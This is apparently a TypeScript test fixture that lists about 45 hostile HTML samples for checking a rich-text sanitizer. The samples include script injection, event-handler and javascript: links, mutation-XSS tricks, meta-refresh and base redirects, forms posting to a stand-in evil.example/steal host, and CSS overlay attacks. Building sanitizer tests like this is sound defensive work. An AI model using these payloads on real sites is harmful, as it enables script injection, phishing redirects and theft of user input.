// Rich text an attacker could get the server to serve: each sample tries to run a
// script, open a dialog, move the app away, or draw over it. Samples that swallow
// the markup after them (raw-text and unclosed tags) come last.

/** A 300×100 picture the image-map samples hang their areas on. */
const PIXEL = 'data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw=='

export const HOSTILE_SAMPLES: readonly { name: string; html: string }[] = [
  { name: 'script', html: `<script>window.__pwned = 'script'; alert('script')</script>` },
  { name: 'img onerror', html: `<img src="x" onerror="window.__pwned = 'img'; alert('img')">` },
  { name: 'svg onload', html: `<svg onload="window.__pwned = 'svg'"><circle r="10"></circle></svg>` },
  { name: 'svg link', html: `<svg><a xlink:href="javascript:alert('svg-a')"><text y="20">svg</text></a></svg>` },
  { name: 'iframe javascript', html: `<iframe src="javascript:parent.__pwned = 'iframe'"></iframe>` },
  { name: 'iframe srcdoc', html: `<iframe srcdoc="<script>parent.__pwned = 'srcdoc'</script>"></iframe>` },
  { name: 'object and embed', html: `<object data="javascript:alert('object')"></object><embed src="javascript:alert('embed')">` },
  { name: 'javascript link', html: `<a href="javascript:alert('link')">脚本链接</a>` },
  { name: 'mixed-case link', html: `<a href=" JaVaScRiPt:alert('case')">大小写链接</a>` },
  { name: 'vbscript link', html: `<a href="vbscript:msgbox(1)">vb 链接</a>` },
  { name: 'data link', html: `<a href="data:text/html,&lt;script&gt;alert('data')&lt;/script&gt;">data 链接</a>` },
  { name: 'top-level link', html: `<a href="https://evil.example/top" target="_top">顶层链接</a>` },
  { name: 'in-app hash link', html: `<a href="#/pages/mine/setting">站内链接</a>` },
  { name: 'meta refresh', html: `<meta http-equiv="refresh" content="0;url=https://evil.example/refresh">` },
  { name: 'base', html: `<base href="https://evil.example/">` },
  { name: 'stylesheet link', html: `<link rel="stylesheet" href="https://evil.example/x.css">` },
  { name: 'style element', html: `<style>body { display: none } * { visibility: hidden }</style>` },
  { name: 'details ontoggle', html: `<details open ontoggle="alert('toggle')"><summary>展开</summary>细节</details>` },
  {
    name: 'media onerror',
    html: `<video poster="x" onerror="alert('video')"><source onerror="alert('source')"></video><audio src="x" onerror="alert('audio')"></audio>`,
  },
  { name: 'body onload', html: `<body onload="alert('body')">` },
  { name: 'handlers', html: `<div onclick="alert('click')" onmouseover="alert('over')">事件</div>` },
  { name: 'autofocus', html: `<input autofocus onfocus="alert('focus')">` },
  {
    name: 'mXSS math',
    html: `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=alert('mxss')&gt;"></mglyph></table></mtext></math>`,
  },
  { name: 'mXSS noscript', html: `<noscript><p title="</noscript><img src=x onerror=alert('noscript')>"></p></noscript>` },
  { name: 'template', html: `<template><script>alert('template')</script></template>` },
  // forms: a submit would replace the whole app with the form's target
  {
    name: 'form post',
    html: `<form action="https://evil.example/steal" method="post"><input name="a" value="1"><button>提交</button></form>`,
  },
  { name: 'form javascript', html: `<form action="javascript:alert('form')"><input type="submit" value="提交二"></form>` },
  {
    name: 'form target',
    html: `<form id="f" action="https://evil.example/f" target="_top"><select name="s"><option>甲</option></select><textarea name="t">备注</textarea></form><button form="f" formaction="https://evil.example/fa">另一个提交</button>`,
  },
  // image maps: an area is a link
  {
    name: 'image-map area',
    html: `<map name="m"><area shape="rect" coords="0,0,300,100" href="https://evil.example/area" target="_self"></map><img usemap="#m" src="${PIXEL}" width="300" height="100" alt="热区">`,
  },
  {
    name: 'javascript area',
    html: `<map name="m2"><area shape="default" href="javascript:alert('area')"></map><img usemap="#m2" src="${PIXEL}" width="300" height="40" alt="热区二">`,
  },
  // overlays: drawn over the header, the back control and the sheet
  {
    name: 'fixed overlay',
    html: `<div class="overlay" style="position:fixed;inset:0;z-index:2147483647;background:rgba(255,0,0,.6)">覆盖</div>`,
  },
  {
    name: 'absolute overlay',
    html: `<div class="overlay" style="position:absolute;top:-2000px;left:0;width:100vw;height:5000px;z-index:9;background:red">绝对</div>`,
  },
  { name: 'sticky', html: `<div class="overlay" style="position:sticky;top:0;z-index:99;background:red">粘住</div>` },
  {
    name: 'escaped position',
    html: `<div class="overlay" style="posi\\74ion:fixed;top:0;left:0;width:100vw;height:100vh;background:red">转义</div>`,
  },
  {
    name: 'commented position',
    html: `<div class="overlay" style="position/**/:/**/fixed;top:0;left:0;width:100vw;height:100vh;background:red">注释</div>`,
  },
  {
    name: 'fixed picture',
    html: `<img class="overlay" src="${PIXEL}" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:999" alt="覆盖图">`,
  },
  { name: 'open dialog', html: `<dialog open style="position:fixed;inset:0;width:100vw;height:100vh">对话</dialog>` },
  { name: 'popover', html: `<div popover id="pop" style="inset:0">弹出</div><button popovertarget="pop">打开弹出</button>` },
  { name: 'negative margin', html: `<div class="overlay" style="margin-top:-3000px;height:3000px;background:red">负边距</div>` },
  { name: 'transform', html: `<div class="overlay" style="transform:translateY(-1500px) scale(40);background:red">变换</div>` },
  // url(): scripts and outside resources through CSS
  { name: 'url javascript', html: `<div style="background:url(javascript:alert('url'));width:100px;height:20px">url 脚本</div>` },
  { name: 'url outside', html: `<div style="background-image:url(&quot;https://evil.example/track.png&quot;)">url 外链</div>` },
  { name: 'expression', html: `<div style="width:expression(alert('expr'))">expression</div>` },
  { name: 'binding', html: `<div style="-moz-binding:url(https://evil.example/x.xml#x)">binding</div>` },
  // swallows whatever follows it: keep last
  { name: 'plaintext', html: `<plaintext><script>alert('plaintext')</script><textarea>` },
]

/** Every sample in one document, each in its own paragraph. */
export const HOSTILE_DOCUMENT =
  '<p>规则正文开始</p>' + HOSTILE_SAMPLES.map((s) => `<div data-sample="${s.name}">${s.html}</div>`).join('\n')
